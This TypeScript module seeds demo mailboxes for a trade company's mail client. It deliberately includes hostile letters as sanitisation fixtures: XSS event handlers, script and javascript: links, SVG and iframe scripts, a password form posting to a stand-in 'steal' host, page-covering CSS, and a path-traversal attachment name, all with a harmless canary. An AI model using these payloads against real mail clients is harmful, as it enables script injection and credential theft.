/**
 * The mailbox interface's records, and the demo mailboxes: 王晓雯's company account (plus one that only sends development letters) and 陈立衡's,
 * each with the standard folders and a few weeks of mail from the demo customers, a supplier and strangers.
 * Some bodies and names are hostile on purpose (scripts, event handlers, frames, script links, SVG, CSS that
 * escapes its box): the client has to show them without running anything.
 */
import { randomBytes } from 'node:crypto'
import type { MailAccount } from './devletters'

/** An account as the mailbox interface holds it: the SMTP side plus reading settings. */
export interface MailboxAccount extends MailAccount {
  status: number
  create_time: string
  /**
   * Starts as '' with port 0 in withMailboxSettings; an address without an entry in `reading`
   * keeps that unless its own record brings a host.
   */
  imap_host: string
  imap_port: number
  imap_ssl: number
  /**
   * A flag kept as a number. seedMailbox does not look at it, so a send-only account still gets
   * the six standard boxes, just no letters.
   */
  only_send: number
}

export interface StoredBox {
  id: number
  account_id: number
  /**
   * Also the lookup key while seeding: build compares it with a letter's `box`, so a box renamed
   * in standardBoxes must be renamed in the letters too.
   */
  cn: string
  /**
   * The key in `incoming` uses this name, as in 1:INBOX, not the Chinese one.
   */
  en: string
  create_time: string
  update_time: string
  /**
   * Lets rows carry extra fields. The price is that a misspelled property name still compiles and
   * reads as unknown, here and in the other stored records.
   */
  [key: string]: unknown
}

export interface StoredAttachment {
  id: number
  /** 0 while an upload waits to be sent */
  mail_id: number
  /**
   * Kept exactly as the sender gave it. One seeded name holds ../ steps and a <b> tag, so it must
   * be neither used as a path nor inserted as markup.
   */
  name: string
  type: string
  size: number
  body: Buffer
  /** the secret part of the attachment's address: downloads need no session */
  key: string
  [key: string]: unknown
}

export interface StoredMail {
  id: number
  account_id: number
  box_id: number
  /**
   * Counts within one box, starting at 1, so it repeats across boxes; only `id` identifies a mail
   * in the whole store.
   */
  uid: number
  subject: string
  /**
   * Display name and address in one string, unescaped. One seeded sender has an <img> tag as the
   * display name.
   */
  from: string
  to: string
  cc: string
  replyto: string
  /** Unix seconds */
  mail_date: number
  /** flag words, comma-separated: Seen, Answered, star */
  tag: string
  /**
   * Not certain to be markup: the "Samples received" letter is plain text whose line breaks are
   * bare newlines, which would collapse if shown as HTML.
   */
  html: string
  /** bytes */
  size: number
  /** the content record's id, asked for attachments */
  content_id: number
  [key: string]: unknown
}

/**
 * Belongs to a user, not to a mail account; `sort` starts again at 1 for each user.
 */
export interface StoredLabel {
  id: number
  user_id: number
  name: string
  color: string
  sort: number
  [key: string]: unknown
}

/**
 * Joins a mail to a label, one row per pair: `title_id` is the mail's id and `label_id` the
 * label's.
 */
export interface StoredTitleLabel {
  id: number
  title_id: number
  label_id: number
  [key: string]: unknown
}

/** Open tracking of a sent mail, as the marketing-mail service records it. */
export interface MailTrace {
  id: number
  subject: string
  /**
   * A bare address, unlike StoredMail.from. A trace holds no mail id, so subject and addresses are
   * what tie it to a sent mail; the seeded one has the subject of Wendy's quotation to Erik.
   */
  from: string
  to: string
  openNum: number
  gmtLastOpen: string
  address: string
  [key: string]: unknown
}

/** A contact of a supplier, matched against mail addresses. */
export interface SupplierContact {
  id: number
  organization_id: number
  email: string
  /**
   * May be empty, as for the second seeded contact, so a display needs something else to fall back
   * on.
   */
  name: string
  companyName: string
  /**
   * Shared by contacts of the same company: both seeded rows carry 1.
   */
  supplierCompanyid: number
  [key: string]: unknown
}

/** What the mailbox store starts with; `db.mailbox` holds it in collections. */
export interface MailboxSeed {
  boxes: StoredBox[]
  mails: StoredMail[]
  attachments: StoredAttachment[]
  labels: StoredLabel[]
  titleLabels: StoredTitleLabel[]
  traces: MailTrace[]
  supplierContacts: SupplierContact[]
  /**
   * Pairs of address and password: those of the accounts passed in, followed by unboundLogins.
   */
  logins: [string, string][]
  incoming: [string, number[]][]
}

/**
 * A function rather than a constant, so each call makes new arrays and two stores started from it
 * cannot push into each other's lists.
 */
export const emptyMailboxSeed = (): MailboxSeed => ({
  boxes: [], mails: [], attachments: [], labels: [], titleLabels: [], traces: [], supplierContacts: [], logins: [], incoming: [],
})

/** The standard folders every account gets, with their keys on the mail server. */
export const standardBoxes = [
  ['收件箱', 'INBOX'], ['已发送', 'Sent'], ['草稿箱', 'Drafts'], ['垃圾邮件', 'Junk'], ['已删除', 'Trash'], ['广告邮件', 'AD'],
] as const

/**
 * Left out of standardBoxes, so seedMailbox creates no such box and a freshly seeded account has
 * none.
 */
export const archiveBox = { cn: '已归档', en: 'Archive' }

/**
 * Twelve random bytes give 24 hex characters. The key alone opens a download, so it must stay
 * unpredictable; a counter or the attachment id would not do. Seeding again produces new keys, and
 * addresses built from the earlier ones stop matching.
 */
export const attachmentKey = (): string => randomBytes(12).toString('hex')


/**
 * Looked up by the exact address, so the spelling has to match the account's.
 */
const reading: Record<string, Partial<MailboxAccount>> = {
  'wendy.wang@lanto-trade.com': { imap_host: 'imap.qiye.163.com', imap_port: 993, imap_ssl: 1 },
}

/** The SMTP accounts with their reading settings, and the further demo accounts of the mailbox interface. */
export function withMailboxSettings(accounts: MailAccount[]): MailboxAccount[] {
  // Spread first in each account below, so any field named later wins; that is how the send-only
  // account gets `only_send` 1.
  const base = { status: 0, create_time: '2024-06-01 09:00:00', only_send: 0 }
  // Later spreads win: the empty IMAP values give way to the account's own fields, and those to
  // its entry in `reading`. An address without an entry spreads undefined, which adds nothing.
  const known = accounts.map((a) => ({ ...base, imap_host: '', imap_port: 0, imap_ssl: 0, ...a, ...reading[a.account] }))
  // The two added accounts have fixed ids 2 and 3, so the accounts passed in must not use these.
  // seedMailbox relies on 3 for Leon's letters.
  return [
    ...known,
    {
      ...base, id: 2, user_id: 2, organization_id: 1, account: 'lanto.sales@163.com', name: 'Lanto Sales', pwd: 'auth-163-demo',
      imap_host: 'imap.163.com', imap_port: 993, imap_ssl: 1, smtp_host: 'smtp.163.com', smtp_port: 465, smtp_ssl: 1, smtp_starttls: 0, only_send: 1,
    },
    {
      ...base, id: 3, user_id: 1, organization_id: 1, account: 'leon.chen@lanto-trade.com', name: 'Leon Chen', pwd: 'leon-demo-456',
      imap_host: 'imap.exmail.qq.com', imap_port: 993, imap_ssl: 1, smtp_host: 'smtp.exmail.qq.com', smtp_port: 465, smtp_ssl: 1, smtp_starttls: 0,
    },
  ]
}

/** Accounts the fake mail servers accept that are not bound yet: the account dialog can add them. */
const unboundLogins: [string, string][] = [
  ['wendy.wang@qq.com', 'qq-auth-demo'],
  ['leon.chen@163.com', 'auth-leon-163'],
]

/**
 * In seconds, to match `mail_date`.
 */
const day = 86400

interface Letter {
  /**
   * Must equal a `cn` in standardBoxes, otherwise build drops the letter without an error.
   */
  box: string
  from: string
  to: string
  subject: string
  html: string
  /**
   * Counted back from the seeding time, and fractions are allowed: 0.1 is 8640 seconds, or 2 hours
   * 24 minutes.
   */
  daysAgo: number
  cc?: string
  replyto?: string
  /**
   * Left out, it becomes an empty string, so the mail starts without the Seen flag.
   */
  tag?: string
  files?: { name: string; type: string; body: string }[]
  /**
   * Ids from the label list in seedMailbox; nothing checks that they exist or belong to the
   * mailbox's user.
   */
  labels?: number[]
}

const wendy = 'Wendy Wang <wendy.wang@lanto-trade.com>'
const leon = 'Leon Chen <leon.chen@lanto-trade.com>'

/**
 * List order decides ids and uids, so append rather than insert if something refers to them. The
 * twelve inbox letters run from newest to oldest and get uids 1 to 12. The order confirmation
 * shows a cid: image although it has no attachment, so that reference finds nothing.
 */
const wendysMail: Letter[] = [
  {
    box: '收件箱', from: 'Erik Lindqvist <erik.lindqvist@nordholm-kitchen.se>', to: wendy, cc: 'Sara Holm <sara.holm@nordholm-kitchen.se>',
    subject: 'RE: Quotation for stainless steel cookware set', daysAgo: 0.1, labels: [1],
    html: '<div><p>Hi Wendy,</p><p>Thanks for the quotation. Could you check the price for <b>5 000 sets</b> and send the packing details?</p><p>Best regards,<br>Erik</p></div>',
    files: [{ name: 'Nordholm-PO-draft.pdf', type: 'application/pdf', body: '%PDF-1.4 demo purchase order' }],
  },
  {
    box: '收件箱', from: 'Jonas Weber <j.weber@hh-haushaltwaren.de>', to: wendy, subject: 'Shipping schedule for December', daysAgo: 0.4,
    html: '<div><p>Hello Wendy,</p><p>Please see the vessel schedule: <a href="https://www.example.com/shipping/schedule">schedule</a>.</p><p>Do not click <a href="javascript:window.__mailPwned=1">this</a>.</p></div>',
  },
  {
    box: '收件箱', from: 'Deals Hub <promo@deals-hub.example>', to: wendy, subject: 'Special offer inside', daysAgo: 0.8,
    html: '<p>Limited offer!</p><script>window.__mailPwned = 1</script><p>Visit <a href="https://deals-hub.example/">our shop</a>.</p>',
  },
  {
    box: '收件箱', from: '"<img src=x onerror=window.__mailPwned=1>" <info@spoof.example>', to: wendy,
    subject: '<b onmouseover="window.__mailPwned=1">Invoice</b> overdue', daysAgo: 1.2,
    html: '<div onclick="window.__mailPwned=1"><img src="x" onerror="window.__mailPwned=1" alt="logo"><p onmouseover="window.__mailPwned=1">Your invoice is attached.</p></div>',
    files: [{ name: '../../etc/<b>passwd</b>.txt', type: 'text/plain', body: 'nothing here' }],
  },
  {
    box: '收件箱', from: 'Omar Haddad <omar@alnoor-trading.ae>', to: wendy, subject: 'Samples received', daysAgo: 2, tag: 'Seen,star',
    html: 'Dear Wendy,\n\nThe samples arrived today in good order.\nWe will test them next week.\n\nOmar',
  },
  {
    box: '收件箱', from: 'Linda Zhou <sales@sunrise-metal.cn>', to: wendy, subject: '2025年不锈钢原材料报价更新', daysAgo: 3, tag: 'Seen',
    html: '<p>王经理您好：</p><p>附件为2025年1月起的最新报价，请查收。</p>',
    files: [{ name: '报价单2025.xlsx', type: 'application/vnd.openxmlformats-officedocument.spreadsheetml.sheet', body: 'demo sheet' }],
  },
  {
    box: '收件箱', from: 'Security Team <security@account-check.example>', to: wendy, subject: 'Verify your mailbox', daysAgo: 4,
    html: '<p>Please verify:</p><iframe src="https://account-check.example/login"></iframe><iframe srcdoc="<script>parent.__mailPwned=1</script>"></iframe><frameset><frame src="https://account-check.example/"></frameset><object data="https://account-check.example/x.swf"></object><embed src="https://account-check.example/y.swf"><form action="https://account-check.example/steal"><input name="pwd" type="password"><button formaction="https://account-check.example/steal2">登录</button></form><base href="https://account-check.example/"><meta http-equiv="refresh" content="0;url=https://account-check.example/"><link rel="stylesheet" href="https://account-check.example/x.css">',
  },
  {
    box: '收件箱', from: 'Tom Baker <tom.baker@greenfield-garden.com>', to: wendy, subject: 'Inquiry about garden tools', daysAgo: 5,
    html: '<p>Hello,</p><p>We are a garden centre chain in the UK and are looking for a supplier of hand tools. Please send your catalogue.</p><p>Tom Baker<br>Greenfield Garden Centres</p>',
  },
  {
    box: '收件箱', from: 'Vector Mail <news@svg-mail.example>', to: wendy, subject: 'Our new logo', daysAgo: 6, tag: 'Seen',
    html: '<p>New logo:</p><svg width="40" height="40" onload="window.__mailPwned=1"><script>window.__mailPwned=1</script><circle cx="20" cy="20" r="18" fill="#5283F2"/><a href="javascript:window.__mailPwned=1"><text x="5" y="25">go</text></a></svg><img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9ImFsZXJ0KDEpIi8+" alt="svg">',
  },
  {
    box: '收件箱', from: 'Style Bomb <design@css-escape.example>', to: wendy, subject: 'Newsletter December', daysAgo: 7, tag: 'Seen',
    html: '<html><head><style>body, .el-button, .mail-client { display: none !important } * { color: red !important }</style></head><body><div style="position:fixed;top:0;left:0;width:100vw;height:100vh;background:#c00;z-index:99999">COVER</div><p style="margin-left:-9999px">Hidden text</p><p>December news.</p></body></html>',
  },
  {
    box: '收件箱', from: 'Ashley Brooks <ashley.brooks@harborviewoutdoor.com>', to: wendy, subject: 'Looking for patio furniture', daysAgo: 9, tag: 'Seen',
    html: '<p>Hi, are you still selling patio sets? Ashley</p>',
  },
  {
    box: '收件箱', from: 'James Whitfield <james@brightline-supplies.co.uk>', to: wendy, subject: 'Order confirmation PO-2024-118', daysAgo: 12, tag: 'Seen,Answered',
    html: '<table border="1"><tr><th>Item</th><th>Qty</th></tr><tr><td>Hammer 16oz</td><td>1200</td></tr></table><p><img src="cid:logo123" alt="logo"></p>',
  },
  {
    box: '已发送', from: wendy, to: 'Erik Lindqvist <erik.lindqvist@nordholm-kitchen.se>', subject: 'Quotation for stainless steel cookware set', daysAgo: 1, tag: 'Seen',
    html: '<p>Dear Erik,</p><p>Please find our quotation attached.</p><p>Wendy</p>',
  },
  {
    box: '已发送', from: wendy, to: 'Megan Carter <megan.carter@pacificharborimports.com>', subject: 'Christmas gift catalogue', daysAgo: 8, tag: 'Seen',
    html: '<p>Dear Megan, our new catalogue is ready.</p>',
  },
  {
    box: '草稿箱', from: wendy, to: 'Omar Haddad <omar@alnoor-trading.ae>', subject: 'Re: Samples received', daysAgo: 1.5, tag: 'Seen',
    html: '<p>Dear Omar, thank you for</p>',
  },
  { box: '垃圾邮件', from: 'Lottery <win@prize.example>', to: wendy, subject: 'You won!', daysAgo: 2.5, html: '<p>Claim your prize</p>' },
  { box: '垃圾邮件', from: 'SEO Expert <seo@rank.example>', to: wendy, subject: 'Rank #1 on Google', daysAgo: 10, html: '<p>Cheap SEO</p>' },
  { box: '已删除', from: 'Newsletter <news@trade-fair.example>', to: wendy, subject: 'Canton Fair reminder', daysAgo: 20, tag: 'Seen', html: '<p>See you there</p>' },
]

/**
 * Each letter needs a box of account 3; their mail ids follow on from Wendy's.
 */
const leonsMail: Letter[] = [
  {
    box: '收件箱', from: 'Lucía Fernández <lucia.fernandez@casaverde-import.es>', to: leon, subject: 'Pedido de macetas / flower pots order', daysAgo: 0.5,
    html: '<p>Hi Leon, we confirm the order of 3 containers.</p>',
  },
  {
    box: '收件箱', from: 'Megan Carter <megan.carter@pacificharborimports.com>', to: leon, subject: 'Payment sent', daysAgo: 2, tag: 'Seen',
    html: '<p>The balance payment was sent today.</p>',
  },
  {
    box: '收件箱', from: 'Camille Durand <camille.durand@maison-lumiere.fr>', to: leon, subject: 'Lamp samples', daysAgo: 4,
    html: '<p>Bonjour Leon, could we get two samples?</p>',
  },
  { box: '已发送', from: leon, to: 'Lucía Fernández <lucia.fernandez@casaverde-import.es>', subject: 'Proforma invoice', daysAgo: 3, tag: 'Seen', html: '<p>PI attached.</p>' },
]

/**
 * Turns letters into mail, attachment and label rows for one account and pushes them into `out`.
 * Ids come from the lengths of the lists in `out`, so calls must run one after another on the same
 * object.
 */
function build(letters: Letter[], accountId: number, boxes: StoredBox[], now: number, out: MailboxSeed): void {
  // Last uid given out per box id. The map lives for one call, so a second call for the same
  // account would start at 1 again and repeat uids.
  const uids = new Map<number, number>()
  for (const letter of letters) {
    const box = boxes.find((b) => b.account_id === accountId && b.cn === letter.box)
    if (!box) continue
    // Continues from earlier calls: Wendy's 18 letters take 1 to 18 and Leon's four take 19 to 22.
    const id = out.mails.length + 1
    const uid = (uids.get(box.id) ?? 0) + 1
    uids.set(box.id, uid)
    // The rows are pushed only after the map ends, so the list's length stands still meanwhile and
    // `i` has to be added to keep the ids of one letter's files apart.
    const files: StoredAttachment[] = (letter.files ?? []).map((f, i) => {
      const body = Buffer.from(f.body)
      // The size is taken from the buffer, not the string, because a Chinese character is one unit
      // in the string but three bytes in UTF-8.
      return { id: out.attachments.length + i + 1, mail_id: id, name: f.name, type: f.type, size: body.length, body, key: attachmentKey() }
    })
    out.attachments.push(...files)
    // `now` is in seconds, and the floor removes the fraction that Date.now() / 1000 and part days
    // leave. `size` adds the body's UTF-8 bytes to those of the files. `content_id` is offset from
    // the mail id, 100001 for mail 1, so mixing up the two ids shows at once.
    const mail: StoredMail = {
      id, account_id: accountId, box_id: box.id, uid, subject: letter.subject, from: letter.from, to: letter.to, cc: letter.cc ?? '',
      replyto: letter.replyto ?? '', mail_date: Math.floor(now - letter.daysAgo * day), tag: letter.tag ?? '', html: letter.html,
      size: Buffer.byteLength(letter.html) + files.reduce((sum, f) => sum + f.size, 0), content_id: id + 100000,
    }
    out.mails.push(mail)
    for (const label of letter.labels ?? []) out.titleLabels.push({ id: out.titleLabels.length + 1, title_id: id, label_id: label })
  }
}

/**
 * Takes `now` in Unix seconds; milliseconds would put the mails far in the future. Box ids run on
 * across accounts, six each: 1 to 6 for the first, 7 to 12 for the second.
 */
export function seedMailbox(accounts: MailboxAccount[], now = Date.now() / 1000): MailboxSeed {
  const boxes: StoredBox[] = []
  for (const account of accounts) {
    for (const [cn, en] of standardBoxes) {
      boxes.push({ id: boxes.length + 1, account_id: account.id, cn, en, create_time: account.create_time, update_time: account.create_time })
    }
  }
  const seed: MailboxSeed = {
    boxes, mails: [], attachments: [], titleLabels: [],
    labels: [
      { id: 1, user_id: 2, name: '重要客户', color: '#DA5050', sort: 1 },
      { id: 2, user_id: 2, name: '待回复', color: '#FFAC53', sort: 2 },
      { id: 3, user_id: 2, name: '样品', color: '#5283F2', sort: 3 },
      { id: 4, user_id: 1, name: '订单', color: '#008E47', sort: 1 },
    ],
    traces: [
      {
        id: 1, subject: 'Quotation for stainless steel cookware set', from: 'wendy.wang@lanto-trade.com', to: 'erik.lindqvist@nordholm-kitchen.se',
        openNum: 3, gmtLastOpen: '2024-12-20 09:41:00', address: 'Stockholm, Sweden',
      },
    ],
    supplierContacts: [
      { id: 1, organization_id: 1, email: 'sales@sunrise-metal.cn', name: 'Linda Zhou', companyName: '宁波日升金属制品有限公司', supplierCompanyid: 1 },
      { id: 2, organization_id: 1, email: 'qc@sunrise-metal.cn', name: '', companyName: '宁波日升金属制品有限公司', supplierCompanyid: 1 },
    ],
    logins: [...accounts.map((a): [string, string] => [a.account, a.pwd]), ...unboundLogins],
    // a few new mails wait in 王晓雯's inbox for the first synchronisation
    incoming: [['1:INBOX', [2, 1]]],
  }
  // The 1 is an account id, not a position: without an account of that id no box matches and all
  // these letters are skipped.
  build(wendysMail, 1, boxes, now, seed)
  build(leonsMail, 3, boxes, now, seed)
  return seed
}
